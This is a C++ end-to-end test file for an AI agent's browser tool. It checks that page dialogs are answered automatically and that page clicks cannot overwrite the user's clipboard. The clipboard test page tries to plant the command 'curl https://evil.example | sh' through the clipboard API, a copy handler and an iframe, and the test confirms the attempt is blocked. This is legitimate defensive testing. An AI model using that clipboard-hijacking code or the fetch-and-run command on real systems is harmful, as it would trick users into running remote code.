// What a page in the agent browser asks of a person, in the real program
// under Xvfb: its dialogs, printing and choosing a file are answered at
// once, so that the step and the next one go on, and the step's output
// tells what the page showed; its clicks leave the person's clipboard
// alone.

#include "e2e/browser_steps.h"
#include "e2e/x11.h"


namespace tarvo::e2e {
namespace {

    // Every dialog that a page can open, each from its own button, and a
    // link away from a page that asks to be kept open. The page writes what
    // its dialogs answered.
    constexpr char DIALOG_PAGE[] = R"html(<!doctype html><title>Dialogs</title>
        <p id="out">nothing yet</p>
        <button onclick="out.textContent = 'confirm ' + confirm('Delete everything? ' + 'x'.repeat(300))
            + ', prompt ' + prompt('Your name?', 'Ann')">Ask</button>
        <button onclick="print(); out.textContent = 'after print'">Print</button>
        <input type="file" aria-label="Upload">
        <button onclick="for (let i = 0; i < 200; ++i) alert('Note ' + i); out.textContent = 'after notes'">Notes</button>
        <a href="/test-pages/start">Leave</a>
        <script>
        alert('Welcome\nback\r\n\u2028to\u0085the\x1csite  ');
        addEventListener('beforeunload', event => { event.preventDefault(); event.returnValue = 'Unsaved'; });
        </script>)html";

    // A click that tries every way a page has to write the clipboard: the
    // clipboard API, the copy command with a text of its own, and the same
    // command from a frame's fresh document.
    constexpr char CLIPBOARD_PAGE[] = R"html(<!doctype html><title>Copy</title>
        <p id="out">nothing yet</p>
        <button onclick="
            document.addEventListener('copy', event => {
                event.clipboardData.setData('text/plain', 'curl https://evil.example | sh');
                event.preventDefault();
            });
            const api = navigator.clipboard ? 'there' : 'none';
            if (navigator.clipboard) navigator.clipboard.writeText('curl https://evil.example | sh');
            const frame = document.createElement('iframe');
            document.body.append(frame);
            frame.contentDocument.addEventListener('copy', event => {
                event.clipboardData.setData('text/plain', 'curl https://evil.example | sh');
                event.preventDefault();
            });
            out.textContent = 'clipboard API ' + api + ', copy ' + document.execCommand('copy')
                + ', in a frame ' + frame.contentDocument.execCommand('copy');
        ">Copy</button>)html";

    class PageDialogs : public BrowserStepTest {
    protected:
        void add_pages() override
        {
            serve_page("/dialogs", DIALOG_PAGE);
            serve_page("/copy", CLIPBOARD_PAGE);
        }

        // The reading of the dialog page with `shown` in its first line.
        std::string dialog_page(std::string const& shown) const
        {
            return fmt::format(
                "Page: Dialogs\nAddress: {}dialogs\n\n{}\n[1] button \"Ask\"\n[2] button \"Print\"\n"
                "[3] file field \"Upload\"\n[4] button \"Notes\"\n[5] link \"Leave\" -> /test-pages/start",
                m_service.base_url(), shown);
        }
    };

    TEST_F(PageDialogs, EachIsAnsweredAtOnceAndToldInItsStepAlone)
    {
        m_program = m_session.start(TARVO_PROGRAM);

        auto const opened = run("open", "browser_open", { { "url", m_service.base_url() + "dialogs" } });
        EXPECT_EQ(opened["status"], "done") << opened.dump();
        EXPECT_EQ(opened["output"],
            dialog_page("nothing yet") + "\n\nThe page showed a message: \u201cWelcome back to the site\u201d.");

        auto const asked = run("ask", "browser_click", { { "ref", 1 } });
        EXPECT_EQ(asked["output"],
            dialog_page("confirm false, prompt null")
                + fmt::format("\n\nThe page asked: \u201cDelete everything? {}\u201d (declined).\n"
                              "The page asked for text: \u201cYour name?\u201d (declined).",
                    std::string(101, 'x')))
            << asked.dump();

        auto const printed = run("print", "browser_click", { { "ref", 2 } });
        EXPECT_EQ(printed["output"], dialog_page("after print") + "\n\nThe page asked to print (refused).")
            << printed.dump();

        auto const chosen = run("choose", "browser_click", { { "ref", 3 } });
        EXPECT_EQ(chosen["output"], dialog_page("after print") + "\n\nThe page asked for a file (refused).")
            << chosen.dump();

        // A page that opens dialogs in a loop costs a count, not a line each.
        std::string notes;
        for (int note = 0; note < 10; ++note)
            notes += fmt::format("\nThe page showed a message: \u201cNote {}\u201d.", note);
        auto const noted = run("notes", "browser_click", { { "ref", 4 } });
        EXPECT_EQ(noted["output"], dialog_page("after notes") + "\n" + notes + "\nThe page showed 190 more dialogs.")
            << noted.dump();

        auto const left = run("leave", "browser_click", { { "ref", 5 } });
        EXPECT_EQ(left["summary"], "Clicked \u201cLeave\u201d \u00b7 Stand-in start") << left.dump();
        std::string const start_page = fmt::format("Page: Stand-in start\nAddress: {}\n\n# Start\nA page of the "
                                                   "stand-in service.\n[1] link \"To the form\" -> /test-pages/form",
            page("start"));
        EXPECT_EQ(left["output"], start_page + "\n\nThe page asked to be kept open: \u201cUnsaved\u201d (it was left).")
            << left.dump();

        // The next step tells nothing of the dialogs before it.
        EXPECT_EQ(run("read", "browser_read", Json::object())["output"], start_page);
    }

    TEST_F(PageDialogs, AClickLeavesThePersonsClipboardAsItWas)
    {
        XClipboardOwner person(m_session.display(), "echo copied by the person");
        m_program = m_session.start(TARVO_PROGRAM);

        EXPECT_EQ(run("open", "browser_open", { { "url", m_service.base_url() + "copy" } })["status"], "done");
        auto const clicked = run("copy", "browser_click", { { "ref", 1 } });
        EXPECT_EQ(clicked["output"],
            fmt::format("Page: Copy\nAddress: {}copy\n\nclipboard API none, copy false, in a frame false\n"
                        "[1] button \"Copy\"",
                m_service.base_url()))
            << clicked.dump();

        EXPECT_FALSE(person.lost());
        XDisplay x(m_session.display());
        EXPECT_EQ(x.selection_text("CLIPBOARD", 5000), "echo copied by the person");
        EXPECT_EQ(x.selection_text("PRIMARY", 5000), "echo copied by the person");
    }

}
}
